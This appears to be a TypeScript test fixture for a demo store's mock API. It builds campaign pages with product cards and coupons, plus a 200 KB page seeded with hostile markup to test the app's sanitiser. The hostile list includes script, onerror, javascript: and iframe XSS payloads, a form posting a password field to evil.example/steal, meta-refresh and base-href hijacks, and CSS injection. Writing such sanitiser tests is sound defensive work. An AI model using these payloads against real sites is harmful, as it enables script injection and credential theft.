// The campaigns the demo store serves, by code: articles and group pages as
// the store's campaign editor writes them (product links "/product-…",
// sample links "/sample_apply-…", coupons marked with "coupon-code='…'" and
// "login-pop-coupon", prices written "&yen;"), one of 200 KB full of
// hostile markup, and a campaign that has ended.
import type { CampaignGroup } from '../../src/api/types'
import { productBySku, type Product } from './seed'

export interface CampaignRecord {
  activity: { title: string; css_app: string }
  share: { image: string }
  tab_data?: Record<string, unknown[]> | unknown[]
  html?: string
}

/** The campaign event code whose coupon every account may claim once (routes/coupons.ts). */
export const SPRING_EVENT = 'EVT2024SPRING'

const esc = (text: string) => text.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;')

function product(sku: string): Product {
  const p = productBySku(sku)
  if (!p) throw new Error(`campaign product ${sku} is not in the catalogue`)
  return p
}

const price = (p: Product) => `&yen;${p.salePrice.toFixed(2)}`

function card(sku: string): string {
  const p = product(sku)
  return (
    `<div class="cp-card"><a href="/product-${p.skuCode}">` +
    `<img src="/img/p/${p.skuCode}.svg" alt="">` +
    `<p class="cp-name">${esc(p.productName)}</p>` +
    `<p class="cp-price" style="color:#e4393c;font-weight:bold">${price(p)}</p></a></div>`
  )
}

const coupon = (code: string, text: string) =>
  `<a class="cp-coupon" coupon-code='${code}' login-pop-coupon><b>¥30</b><span>${text}</span><em>立即领取</em></a>`

const SHEET =
  'body{background:#fff7f0}' +
  '.cp-head{padding:16px;color:#fff;background:#e4393c;font-size:18px;font-weight:bold}' +
  '.cp-cards{display:flex;flex-wrap:wrap;padding:6px}' +
  '.cp-card{width:50%;padding:6px;box-sizing:border-box}' +
  '.cp-card a{display:block;padding:8px;border-radius:8px;background:#fff;color:#333;text-decoration:none}' +
  '.cp-card img{width:100%}' +
  '.cp-name{height:36px;overflow:hidden;font-size:13px;line-height:18px}' +
  '.cp-coupon{display:flex;align-items:center;gap:8px;margin:10px;padding:12px;border-radius:8px;background:#ffe9e9;color:#e4393c;text-decoration:none}' +
  '.cp-coupon em{margin-left:auto;padding:4px 10px;border-radius:12px;background:#e4393c;color:#fff;font-style:normal}' +
  '.tab-active{color:#e4393c;border-color:#e4393c}' +
  '@media (min-width:600px){.cp-card{width:33%}}'

const campaignPicture = (name: string) => `/img/campaign/${name}.svg`

/** The home carousel's "MRO采购节": an article with product links, a coupon and "&yen;" prices. */
function mroFestival(): CampaignRecord {
  const skus = ['TV102303', 'TV102309', 'TV102315', 'TV102382']
  return {
    activity: { title: encodeURIComponent('MRO采购节'), css_app: SHEET },
    share: { image: campaignPicture('mro2024') },
    html:
      `<div class="cp-head">MRO采购节 · 工业品全场满减</div>` +
      `<img src="${campaignPicture('mro2024')}" alt="">` +
      coupon(SPRING_EVENT, '春季活动满200减30元券') +
      `<div class="cp-cards">${skus.map(card).join('')}</div>` +
      `<p class="cp-note">活动时间：2024年3月1日至2099年12月31日；价格以商品详情页为准。</p>`,
  }
}

/** Samples on the web site: an article with sample-application links and no product links. */
function samples(): CampaignRecord {
  const skus = ['TV102881', 'TV102795']
  return {
    activity: { title: '免费样品申请', css_app: SHEET },
    share: { image: campaignPicture('samples') },
    html:
      `<div class="cp-head">免费样品申请</div>` +
      skus
        .map((sku) => `<p class="cp-sample">${esc(product(sku).productName)}（&yen;${product(sku).salePrice.toFixed(2)}） <a href="/sample_apply-${sku}">申请样品</a></p>`)
        .join(''),
  }
}

function tabGroup(type: string, tabs: { title: string; html: string }[]) {
  return { type, tab_data: tabs.map((t) => ({ group_title: t.title, html: t.html })) } satisfies CampaignGroup
}

/** "安全月": groups under whole-number and other keys, pictures with and without link, a tab group with a coupon. */
function safetyMonth(): CampaignRecord {
  return {
    activity: { title: '安全月 防护先行', css_app: SHEET },
    share: { image: campaignPicture('safe618') },
    tab_data: {
      a: [{ type: 'image', image: campaignPicture('safe618-foot'), data: '' } satisfies CampaignGroup],
      10: [
        tabGroup('modelgrouptab', [
          { title: '安全帽', html: `<div class="cp-cards">${['TV102881', 'TV102883'].map(card).join('')}</div>` },
          { title: '防护手套', html: coupon(SPRING_EVENT, '春季活动满200减30元券') + `<div class="cp-cards">${card('TV102795')}</div>` },
          { title: '口罩', html: `<div class="cp-cards">${['TV102950', 'TV102957'].map(card).join('')}</div>` },
        ]),
      ],
      2: [{ type: 'http', image: campaignPicture('safe618'), data: 'https://www.tovra.example/safety' } satisfies CampaignGroup],
      // A kind of group the app does not know, with a field of its own: it shows nothing.
      note: [{ type: 'notice', text: '一个不认识的组' }],
    },
  }
}

/** The partner channel's home: its catalogue in tabs. */
function partner(): CampaignRecord {
  return {
    activity: { title: 'Tovra合作伙伴专享', css_app: SHEET },
    share: { image: campaignPicture('partner') },
    tab_data: [
      [{ type: 'image', image: campaignPicture('partner'), data: '' } satisfies CampaignGroup],
      [
        tabGroup('modelgrouptab_sku', [
          { title: '手动工具', html: `<div class="cp-cards">${['TV102303', 'TV102309', 'TV102382'].map(card).join('')}</div>` },
          { title: '劳保用品', html: `<div class="cp-cards">${['TV102881', 'TV102795'].map(card).join('')}</div>` },
        ]),
      ],
    ],
  }
}

/** Markup that no campaign may bring into the app: scripts, handlers, frames, forms, styles, foreign links. */
const HOSTILE = [
  '<script>window.__campaignHit = 1</script>',
  '<img src="/img/p/none.svg" onerror="window.__campaignHit = 2">',
  '<a class="cp-js" href="javascript:window.__campaignHit=3">点我</a>',
  '<iframe src="https://evil.example/"></iframe>',
  '<style>body{display:none}</style>',
  '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>',
  '<svg><g onload="window.__campaignHit=4"></g></svg>',
  '<p style="position:fixed;inset:0;z-index:99999;background:url(https://evil.example/t.png)">覆盖层</p>',
  '<a class="cp-foreign" href="https://evil.example/">外部链接</a>',
  '<a class="cp-unknown" href="/pages/unknown/index">未知页面</a>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<object data="https://evil.example/x.swf"></object>',
]

/** About 200 KB of campaign HTML: product cards with hostile markup between them. */
export function bigHtml(targetBytes = 200_000): string {
  const skus = ['TV102303', 'TV102309', 'TV102315', 'TV102322', 'TV102881', 'TV102795', 'TV102950']
  let out = ''
  let i = 0
  while (Buffer.byteLength(out) < targetBytes) {
    out += card(skus[i % skus.length]) + HOSTILE[i % HOSTILE.length]
    i++
  }
  return out
}

/** The 200 KB campaign: a tab group whose first tab holds it, and a second tab to switch to. */
function big(): CampaignRecord {
  return {
    activity: { title: '大型活动', css_app: SHEET + '}body{display:none}@import url(https://evil.example/x.css);.x{background:url(javascript:alert(1))}' },
    share: { image: campaignPicture('mro2024') },
    tab_data: {
      1: [
        tabGroup('modelgrouptab', [
          { title: '全部商品', html: `<div class="cp-cards">${bigHtml()}</div>` },
          { title: '精选', html: `<div class="cp-cards">${bigHtml(60_000)}</div>` },
        ]),
      ],
    },
  }
}

const CAMPAIGNS: Record<string, () => CampaignRecord> = {
  MRO2024: mroFestival,
  SAFE618: safetyMonth,
  SAMPLE2024: samples,
  Qelt_vrmo: partner,
  BIG200K: big,
}

/** Campaigns that exist and have ended, with the store's text. */
const ENDED: Record<string, string> = { AUTUMN2023: '活动已结束' }

export type CampaignLookup = { campaign: CampaignRecord } | { refused: string }

let built: Map<string, CampaignRecord> | null = null

export function campaignOf(code: string): CampaignLookup {
  if (Object.hasOwn(ENDED, code)) return { refused: ENDED[code] }
  if (!Object.hasOwn(CAMPAIGNS, code)) return { refused: '活动不存在' }
  built ??= new Map()
  let campaign = built.get(code)
  if (!campaign) {
    campaign = CAMPAIGNS[code]()
    built.set(code, campaign)
  }
  return { campaign }
}

/** The campaigns' pictures: a banner with its title. */
export const CAMPAIGN_PICTURES: Record<string, { title: string; hue: number }> = {
  mro2024: { title: 'MRO采购节', hue: 350 },
  samples: { title: '免费样品申请', hue: 200 },
  safe618: { title: '安全月 防护先行', hue: 28 },
  'safe618-foot': { title: '安全生产 人人有责', hue: 40 },
  partner: { title: '合作伙伴专享', hue: 160 },
}
